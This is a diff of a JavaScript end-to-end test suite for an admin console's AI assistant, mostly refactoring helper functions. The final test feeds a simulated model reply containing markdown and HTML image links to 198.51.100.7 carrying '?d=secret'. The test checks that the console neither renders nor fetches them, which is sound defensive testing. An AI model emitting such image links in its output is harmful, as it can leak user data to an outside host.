@@ -7,12 +7,12 @@ import { readFile } from 'node:fs/promises';
 import { Program } from './support/program.mjs';
 import { ReferenceServer, demoAccounts } from './support/reference_server.mjs';
 import { OfflineModel, useOfflineModel } from './support/offline_model.mjs';
-import { click, listOf, openConsole, serverGet, text } from './support/console.mjs';
+import { listOf, openConsole, serverGet } from './support/console.mjs';
+import { click, countOf, css, keys, openPage, press, textOf, waitForElement } from './support/screens.mjs';
 
 const page = '[data-testid="view-ai"]';
 const modelMessages = '[data-testid="assistant-model-message"]';
 
-const count = (program, css) => program.execute((selector) => document.querySelectorAll(selector).length, css);
 const idle = (program) => program.waitFor((css) => document.querySelector(css)?.dataset.busy === 'false', { args: [page], timeout: 60000 });
 /** The cells of the last answer's table, row by row. */
 const lastTable = (program) =>
@@ -27,21 +27,24 @@ const lastTools = (program) =>
     return answers[answers.length - 1]?.querySelector('[data-testid="assistant-tools"]')?.textContent ?? '';
   }, modelMessages);
 
-async function openAssistant(program) {
-  await click(program, '.sidebar__item[data-page="ai"]');
-  await program.waitFor((css) => document.querySelector(css) !== null, { args: [page] });
-}
+/** Waits until the chat holds `n` answers. */
+const waitForAnswers = (program, n) =>
+  program.waitFor((selector, wanted) => document.querySelectorAll(selector).length === wanted, {
+    args: [modelMessages, n],
+    what: `${n} answers`,
+    timeout: 60000,
+  });
 
 async function clearChat(program) {
-  if ((await count(program, '[data-testid="assistant-user-message"]')) > 0) await click(program, '[data-testid="assistant-clear"]');
+  if ((await countOf(program, 'assistant-user-message')) > 0) await click(program, 'assistant-clear');
   await program.waitFor(() => document.querySelectorAll('[data-testid="assistant-suggestion"]').length === 6);
 }
 
 /** Clicks the index-th suggestion card and waits for its answer. */
 async function askSuggestion(program, index) {
   await clearChat(program);
-  await click(program, `[data-testid="assistant-suggestion"]:nth-of-type(${index + 1})`);
-  await program.waitFor((css) => document.querySelectorAll(css).length === 1, { args: [modelMessages], timeout: 60000 });
+  await click(program, css(`[data-testid="assistant-suggestion"]:nth-of-type(${index + 1})`));
+  await waitForAnswers(program, 1);
   await idle(program);
   await rendered(program);
 }
@@ -53,10 +56,7 @@ const rendered = (program) =>
     return answers.length > 0 && answers[answers.length - 1].querySelector('.assistant-md:not(.assistant-md--plain)') !== null;
   }, { args: [modelMessages] });
 
-async function typeQuestion(program, question) {
-  const input = await program.session.findElement('[data-testid="assistant-input"]');
-  await program.session.sendKeys(input, `${question}\uE007`);
-}
+const typeQuestion = (program, question) => press(program, 'assistant-input', `${question}${keys.enter}`);
 
 describe('assistant', () => {
   let program, server, model;
@@ -66,7 +66,7 @@ describe('assistant', () => {
     program = await Program.start();
     await openConsole(program, server, demoAccounts.admin);
     await useOfflineModel(program, model);
-    await openAssistant(program);
+    await openPage(program, 'ai');
   });
   after(async () => {
     await program?.stop();
@@ -108,9 +108,9 @@ describe('assistant', () => {
   test('the weekly summary asks for a PDF after reading the overview', async () => {
     await askSuggestion(program, 5);
     assert.equal(await lastTools(program), '▸ Tools used: get_analytics_overview, generate_pdf');
-    assert.equal(await count(program, '[data-testid="assistant-attachment"]'), 1);
-    await click(program, '[data-testid="assistant-attachment"]');
-    const opened = await waitForOpened(program);
+    assert.equal(await countOf(program, 'assistant-attachment'), 1);
+    await click(program, 'assistant-attachment');
+    const opened = await program.waitForOpened((list) => list.find((address) => address.endsWith('.pdf')), 'a PDF to be opened');
     assert.match(opened, /\.pdf$/);
     assert.equal((await readFile(opened)).subarray(0, 5).toString(), '%PDF-');
   });
@@ -119,15 +119,15 @@ describe('assistant', () => {
     await askSuggestion(program, 3);
     await model.queue({ status: 500, body: 'overloaded' });
     await typeQuestion(program, 'Unread alerts');
-    await program.waitFor(() => document.querySelector('[data-testid="assistant-error"]') !== null);
+    await waitForElement(program, 'assistant-error');
     await idle(program);
-    assert.equal(await text(program, '[data-testid="assistant-error"]'), 'Assistant is unavailable. Please try again. · AI service error (500): overloaded');
-    assert.equal(await count(program, '[data-testid="assistant-user-message"]'), 2);
-    await click(program, '[data-testid="assistant-regenerate"]');
-    await program.waitFor((css) => document.querySelectorAll(css).length === 2, { args: [modelMessages], timeout: 60000 });
+    assert.equal(await textOf(program, 'assistant-error'), 'Assistant is unavailable. Please try again. · AI service error (500): overloaded');
+    assert.equal(await countOf(program, 'assistant-user-message'), 2);
+    await click(program, 'assistant-regenerate');
+    await waitForAnswers(program, 2);
     await idle(program);
     await rendered(program);
-    assert.equal(await count(program, '[data-testid="assistant-user-message"]'), 2);
+    assert.equal(await countOf(program, 'assistant-user-message'), 2);
     assert.equal(await lastTools(program), '▸ Tools used: get_alerts');
   });
 
@@ -139,17 +139,17 @@ describe('assistant', () => {
       return `${now.getFullYear()}-${pad(now.getMonth() + 1)}-${pad(now.getDate())}`;
     });
     await program.execute((date) => localStorage.setItem('quellis_ai_usage', JSON.stringify({ date, count: 29 })), today);
-    await click(program, '.sidebar__item[data-page="dashboard"]');
-    await openAssistant(program);
-    assert.equal(await text(program, '[data-testid="assistant-usage"]'), '29 / 30 today');
+    await click(program, css('.sidebar__item[data-page="dashboard"]'));
+    await openPage(program, 'ai');
+    assert.equal(await textOf(program, 'assistant-usage'), '29 / 30 today');
     await typeQuestion(program, 'Unread alerts');
-    await program.waitFor((css) => document.querySelectorAll(css).length === 1, { args: [modelMessages], timeout: 60000 });
+    await waitForAnswers(program, 1);
     await idle(program);
-    assert.equal(await text(program, '[data-testid="assistant-usage"]'), '30 / 30 today');
+    assert.equal(await textOf(program, 'assistant-usage'), '30 / 30 today');
     const requests = await model.requestCount();
     await typeQuestion(program, 'Recent file transfers');
-    await program.waitFor(() => document.querySelector('[data-testid="assistant-error"]') !== null);
-    assert.equal(await text(program, '[data-testid="assistant-error"]'), 'Daily limit reached (30 requests). Come back tomorrow.');
+    await waitForElement(program, 'assistant-error');
+    assert.equal(await textOf(program, 'assistant-error'), 'Daily limit reached (30 requests). Come back tomorrow.');
     assert.equal(await model.requestCount(), requests);
     assert.equal(await program.execute(() => document.querySelector('[data-testid="assistant-send"]').disabled), true);
   });
@@ -158,20 +158,11 @@ describe('assistant', () => {
     await clearChat(program);
     await model.queue({ body: { candidates: [{ content: { parts: [{ text: 'Here: ![leak](http://198.51.100.7/x.png?d=secret) <img src="http://198.51.100.7/y.png">' }] } }] } });
     await typeQuestion(program, 'anything');
-    await program.waitFor((css) => document.querySelectorAll(css).length === 1, { args: [modelMessages], timeout: 60000 });
+    await waitForAnswers(program, 1);
     await rendered(program);
-    assert.equal(await count(program, `${modelMessages} img`), 0);
-    assert.equal(await text(program, `${modelMessages} a.assistant-md-image`), 'leak');
+    assert.equal(await countOf(program, css(`${modelMessages} img`)), 0);
+    assert.equal(await textOf(program, css(`${modelMessages} a.assistant-md-image`)), 'leak');
     const fetched = await program.execute(() => performance.getEntriesByType('resource').map((entry) => entry.name).filter((name) => name.includes('198.51.100.7')));
     assert.deepEqual(fetched, []);
   });
 });
-
-async function waitForOpened(program) {
-  for (let i = 0; i < 200; i++) {
-    const pdf = (await program.openedAddresses()).find((address) => address.endsWith('.pdf'));
-    if (pdf) return pdf;
-    await new Promise((resolve) => setTimeout(resolve, 100));
-  }
-  throw new Error('no PDF was opened');
-}
